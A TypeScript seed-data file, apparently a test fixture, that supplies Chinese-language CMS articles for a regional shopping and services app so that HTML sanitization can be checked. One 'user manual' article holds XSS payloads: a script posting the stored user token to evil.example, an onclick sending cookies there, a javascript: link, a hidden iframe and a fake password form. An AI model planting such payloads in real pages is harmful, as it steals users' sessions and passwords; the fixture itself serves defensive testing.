import type { SystemInfoArticle } from '../../src/api/wire'
import type { DemoState } from '../state'
import { rowsView } from '../table'

/**
 * The operator-edited articles: 0 platform information, 1 user manual, 2 membership terms and
 * user agreement, 3 privacy terms, 4 house publishing rules, 5 merchant-join article, 8 service
 * publishing rules, 9 registration agreement. The user manual was pasted from another site and
 * still carries a script, event handlers and script links; the app must show it without them.
 */
const ARTICLES: SystemInfoArticle[] = [
  {
    id: 0,
    title: '关于Luvent优品',
    createTime: '2024-03-01 09:30:00',
    viewNum: 3218,
    content:
      '<h3>平台简介</h3>' +
      '<p>Luvent优品是面向海外华人和国内用户的区域生活服务平台，提供全球好物、同城商家、本地服务、便民信息与追剧等功能。</p>' +
      '<p>我们与各地商家合作，为您提供<strong>正品保障</strong>与<strong>贴心售后</strong>。</p>' +
      '<ul><li>全球购：平台统一发货，运费由系统计算</li><li>同城购：同城商家配送，满额起送</li><li>便民服务：找工作、租房子、本地服务一站搞定</li></ul>' +
      '<p style="text-align: center; color: #999">客服邮箱：<a href="mailto:kefu@luvent.example">kefu@luvent.example</a></p>',
  },
  {
    id: 1,
    title: 'Luvent优品操作手册',
    createTime: '2024-03-05 14:12:45',
    viewNum: 1876,
    content:
      '<h3>一、选择地区</h3>' +
      '<p onclick="document.location=\'https://evil.example/steal?c=\'+document.cookie">首页左上角可切换所在国家或城市，首页内容会随地区变化。</p>' +
      '<script>fetch("https://evil.example/collect", { method: "POST", body: localStorage.getItem("userToken") })</script>' +
      '<h3>二、下单购物</h3>' +
      '<p>在商品详情页选择规格和数量后，点击“立即购买”或“加入购物车”。</p>' +
      '<img src="/demo-static/banner.svg" onerror="alert(\'xss\')" alt="操作示意图">' +
      '<p>更多帮助请<a href="javascript:alert(document.cookie)" onmouseover="alert(1)">点击这里</a>查看，' +
      '或访问<a href="https://help.luvent.example/manual">帮助中心</a>。</p>' +
      '<iframe src="https://evil.example/frame" width="1" height="1"></iframe>' +
      '<p style="position: fixed; top: 0; left: 0; z-index: 99999; background: #fff">三、联系客服：在“消息”页点击客服即可咨询。</p>' +
      '<form action="https://evil.example/login"><input name="password" placeholder="请重新输入密码"></form>',
  },
  {
    id: 2,
    title: '用户协议',
    createTime: '2024-02-20 10:00:00',
    viewNum: 954,
    content:
      '<p>欢迎您使用Luvent优品！在使用本平台服务前，请您仔细阅读本协议。</p>' +
      '<h4>第一条 会员资格</h4><p>用户注册成功后即成为平台普通会员，可享受平台提供的基础服务。</p>' +
      '<h4>第二条 积分规则</h4><p>用户完成订单、评价商品等可获得积分，积分可用于参与平台活动。</p>' +
      '<h4>第三条 用户义务</h4><p>用户应遵守所在地法律法规，不得发布违法、虚假或侵权信息。</p>',
  },
  {
    id: 3,
    title: '隐私政策',
    createTime: '2024-02-20 10:05:00',
    viewNum: 1203,
    content:
      '<p>我们非常重视您的个人信息和隐私保护。</p>' +
      '<h4>一、我们收集的信息</h4><p>账号信息、位置信息（用于推荐所在地区的内容）、您上传的图片。</p>' +
      '<h4>二、信息的使用</h4><p>仅用于向您提供服务，不会出售给任何第三方。</p>' +
      '<h4>三、联系我们</h4><p>如有疑问，请发送邮件至 <a href="mailto:privacy@luvent.example">privacy@luvent.example</a>。</p>',
  },
  {
    id: 4,
    title: '房屋发布规则',
    createTime: '2024-04-02 16:20:00',
    viewNum: 412,
    content:
      '<ol><li>房源信息须真实有效，图片须为实拍。</li><li>租金、押金请如实填写，不得虚报。</li><li>同一房源请勿重复发布。</li></ol>',
  },
  {
    id: 5,
    title: '商家加盟须知',
    createTime: '2024-03-18 11:08:26',
    viewNum: 688,
    content:
      '<p>欢迎各地商家入驻Luvent优品，与我们一起服务当地华人。</p>' +
      '<h4>入驻条件</h4><ul><li>具有合法经营资质</li><li>能够提供稳定的货源和售后服务</li></ul>' +
      '<h4>入驻流程</h4><p>提交加盟申请 → 平台审核（1~3个工作日） → 开通店铺 → 上架商品</p>' +
      '<p>咨询电话：<a href="tel:+8657188886666">+86 571 8888 6666</a></p>',
  },
  {
    id: 8,
    title: '服务发布规则',
    createTime: '2024-04-10 09:00:00',
    viewNum: 530,
    content:
      '<p>发布本地服务前请阅读以下规则：</p>' +
      '<ol><li>服务内容须合法合规，不得发布违禁信息。</li><li>联系方式须真实有效。</li><li>服务图片不得侵犯他人权益。</li><li>置顶服务到期后自动取消置顶。</li></ol>',
  },
  {
    id: 9,
    title: '注册协议',
    createTime: '2024-02-18 08:45:00',
    viewNum: 2650,
    content:
      '<p>在注册Luvent优品账号之前，请您务必审慎阅读、充分理解本协议各条款内容。</p>' +
      '<h4>一、账号注册</h4><p>您应使用6~18位英文字母或数字组合作为账号和密码，并妥善保管。</p>' +
      '<h4>二、账号使用</h4><p>账号仅限本人使用，不得转让、出借或出售。</p>' +
      '<h4>三、服务变更</h4><p>平台有权根据业务需要调整服务内容，并以公告形式通知用户。</p>' +
      '<h4>四、协议生效</h4><p>您点击同意并完成注册，即表示已阅读并同意本协议全部内容。</p>',
  },
]

export function seedArticles(): SystemInfoArticle[] {
  return ARTICLES.map((a) => ({ ...a }))
}

/** The articles of one backend, for tests. */
export function articleData(state: DemoState): { articles: SystemInfoArticle[] } {
  return rowsView(state.tables, { articles: 'articles' })
}
